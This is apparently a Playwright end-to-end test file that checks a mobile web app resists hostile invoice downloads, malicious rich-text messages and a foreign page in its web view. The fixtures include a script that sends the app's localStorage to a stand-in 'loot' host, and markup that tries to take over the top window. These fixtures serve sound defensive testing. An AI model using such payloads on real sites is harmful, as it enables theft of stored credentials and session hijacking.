import assert from 'node:assert/strict'
import { after, beforeEach, describe, it } from 'node:test'
import type { Page, Request } from 'playwright-core'
import { DemoControl } from './support/demo.ts'
import { baseUrl, closeBrowser, withPhone, type Phone } from './support/phone.ts'
import { signInBeforeStart } from './support/storage.ts'

after(closeBrowser)

const app = () => baseUrl('E2E_APP_URL')
const demo = new DemoControl(app())

const HOME = '.rt-page--top[data-route="pages/tabbar/index/index"]'
const DETAIL = '.rt-page--top[data-route="pages_business/invoice/detail/detail"]'
const WEB_VIEW = '.rt-page--top[data-route="pages_tools/webview/webview"]'

/** A site of someone else's, answered by the test itself. */
const FOREIGN = 'https://foreign.example.test'
/** Where a hostile page sends what it could read of the app. */
const LOOT = `${FOREIGN}/loot`

beforeEach(() => demo.reset())

/** Every request the browser makes to the foreign site, and its pages answered from `pages`. */
async function foreignSite(phone: Phone, pages: Record<string, string>): Promise<Request[]> {
  const requests: Request[] = []
  await phone.context.route(`${FOREIGN}/**`, (route) => {
    requests.push(route.request())
    const body = pages[new URL(route.request().url()).pathname]
    return body === undefined
      ? route.fulfill({ status: 404, body: '' })
      : route.fulfill({ status: 200, contentType: 'text/html', body })
  })
  return requests
}

async function signedInAtHome(phone: Phone): Promise<void> {
  await signInBeforeStart(phone, demo)
  await phone.page.goto(app())
  await phone.page.locator('.guide__skip').click()
  const home = phone.page.locator(HOME)
  await home.locator('.home-popup-banner__close').click()
  await home.locator('.home__project-name', { hasText: '滨江花园' }).waitFor()
}

async function navigateTo(page: Page, url: string): Promise<void> {
  await page.evaluate((route) => window.__nestvalePages?.().navigateTo({ url: route }), url)
}

/** The bytes of an address as the app's own window reads them, with their type. */
function readAsApp(page: Page, address: string): Promise<{ type: string; head: string }> {
  return page.evaluate(async (url) => {
    const blob = await (await fetch(url)).blob()
    return { type: blob.type, head: await blob.slice(0, 5).text() }
  }, address)
}

const STEALING_PAGE = `<!doctype html><title>发票</title><script>
  new Image().src = '${LOOT}?' + encodeURIComponent(JSON.stringify(localStorage))
</script>`

describe('a downloaded invoice document', () => {
  it(
    'is refused when the server answers HTML, and opens as a PDF cut off from the app',
    withPhone(async (phone) => {
      const { page, context } = phone
      const foreign = await foreignSite(phone, {})
      let answerHtml = true
      await context.route('**/api/receiptissue/file/**', (route) =>
        answerHtml
          ? route.fulfill({ status: 200, contentType: 'text/html', body: STEALING_PAGE })
          : route.fallback(),
      )
      const opened: Page[] = []
      context.on('page', (popup) => opened.push(popup))
      await signedInAtHome(phone)
      await navigateTo(page, '/pages_business/invoice/detail/detail?id=IN01')
      const detail = page.locator(DETAIL)

      const htmlAnswered = page.waitForResponse((answer) =>
        answer.url().includes('/api/receiptissue/file/'),
      )
      await detail.getByText('下载开票').click()
      await htmlAnswered

      answerHtml = false
      const pdfOpened = context.waitForEvent('page')
      const logged = page.waitForEvent('console', (entry) => entry.text() === '打开PDF成功')
      await detail.getByText('下载开票').click()
      const viewer = await pdfOpened
      await logged

      // The HTML answer was opened before the PDF, if at all: only the PDF is open.
      assert.equal(opened.length, 1)
      assert.match(viewer.url(), new RegExp(`^blob:${app().replace(/\/$/, '')}/`))
      assert.deepEqual(await readAsApp(page, viewer.url()), {
        type: 'application/pdf',
        head: '%PDF-',
      })
      // Opened without a way back to the app's window.
      assert.equal(await viewer.evaluate(() => window.opener), null)
      assert.deepEqual(
        foreign.map((request) => request.url()),
        [],
      )
      await detail.getByText('下载开票').waitFor()
    }),
  )
})

const PICTURE =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg=='

const HOSTILE_BODY = `<base href="${FOREIGN}/">
<meta http-equiv="refresh" content="0;url=${FOREIGN}/refresh">
<p><img id="mapped" src="${PICTURE}" width="300" height="120" usemap="#m"></p>
<map name="m"><area shape="default" href="${FOREIGN}/area"></map>
<p><a id="web" href="${FOREIGN}/link" target="_top">活动详情</a></p>
<p><a id="app" href="weixin://dl/chat" target="_blank">打开微信</a></p>
<div><form action="${FOREIGN}/form" target="_top"><button>报名</button></form></div>`

describe('server rich text', () => {
  it(
    'opens a web link through the app’s way out, previews a picture and never leaves the app',
    withPhone(async (phone) => {
      const { page, context } = phone
      const foreign = await foreignSite(phone, { '/link': '<p>活动</p>' })
      const topNavigations: string[] = []
      page.on('framenavigated', (frame) => {
        if (frame === page.mainFrame()) topNavigations.push(frame.url())
      })
      await context.route('**/api/mqmsg/HOSTILE', (route) =>
        route.fulfill({
          status: 200,
          contentType: 'application/json',
          body: JSON.stringify({
            code: 0,
            msg: 'success',
            data: {
              msgTitle: '活动通知',
              createDate: '2024-12-01 10:00:00',
              msgContent: HOSTILE_BODY,
            },
          }),
        }),
      )
      await signedInAtHome(phone)
      await navigateTo(page, '/pages_service/message/detail/detail?id=HOSTILE')
      const detail = page.locator('.rt-page--top[data-route="pages_service/message/detail/detail"]')
      await detail.getByText('活动通知').waitFor()

      const browserOpened = context.waitForEvent('page')
      await detail.getByText('活动详情').click()
      const browser = await browserOpened
      await browser.waitForURL(`${FOREIGN}/link`)
      await detail.getByText('打开微信').click()
      await detail.getByText('报名').click()
      await detail.locator('img').first().click()
      await page.locator('.van-image-preview').waitFor()

      assert.equal(context.pages().length, 2)
      assert.deepEqual(
        topNavigations.filter((address) => !address.startsWith(app())),
        [],
      )
      assert.deepEqual(
        foreign.map((request) => new URL(request.url()).pathname),
        ['/link'],
      )
    }),
  )
})

const HOSTILE_PAGE = `<!doctype html><meta charset="utf-8"><title>活动</title>
<a id="link" target="_top" href="${FOREIGN}/took-over">链接</a>
<button id="take">接管</button><button id="pop">弹窗</button>
<form id="form" target="_top" action="${FOREIGN}/took-over"><button>提交</button></form>
<p id="result"></p>
<script>
  const result = document.getElementById('result')
  document.getElementById('take').onclick = () => {
    try {
      top.location.href = '${FOREIGN}/took-over'
      result.textContent = 'top: navigated'
    } catch (error) {
      result.textContent = 'top: refused'
    }
  }
  document.getElementById('pop').onclick = () => {
    result.textContent = window.open('${FOREIGN}/popup') ? 'pop-up: opened' : 'pop-up: refused'
  }
</script>`

describe('a foreign page in the web view', () => {
  it(
    'cannot take the app’s window or open windows, and the app stays',
    withPhone(
      async (phone) => {
        const { page, context } = phone
        const foreign = await foreignSite(phone, { '/hostile.html': HOSTILE_PAGE })
        const topNavigations: string[] = []
        page.on('framenavigated', (frame) => {
          if (frame === page.mainFrame()) topNavigations.push(frame.url())
        })
        await signedInAtHome(phone)
        const appAddress = page.url()
        await navigateTo(
          page,
          `/pages_tools/webview/webview?path=${encodeURIComponent(`${FOREIGN}/hostile.html`)}&title=${encodeURIComponent('活动')}`,
        )
        const frame = page.locator(WEB_VIEW).frameLocator('iframe')
        await frame.locator('#take').click()
        await frame.getByText('top: refused').waitFor()
        await frame.locator('#pop').click()
        await frame.getByText('pop-up: refused').waitFor()
        await frame.locator('#link').click()
        await frame.getByRole('button', { name: '提交' }).click()

        // Back in the app's own window: its page is there, at its own address.
        await page.evaluate(() => new Promise((resolve) => requestAnimationFrame(resolve)))
        await page.locator(WEB_VIEW).waitFor()
        assert.equal(new URL(page.url()).origin, new URL(appAddress).origin)
        assert.equal(context.pages().length, 1)
        assert.deepEqual(
          topNavigations.filter((address) => address.startsWith(FOREIGN)),
          [],
        )
        assert.deepEqual(
          foreign.map((request) => new URL(request.url()).pathname),
          ['/hostile.html'],
        )
      },
      {
        // Chromium reports each attempt it stopped.
        expectedConsoleErrors: [/sandbox|Unsafe attempt to initiate navigation|Blocked/i],
      },
    ),
  )
})
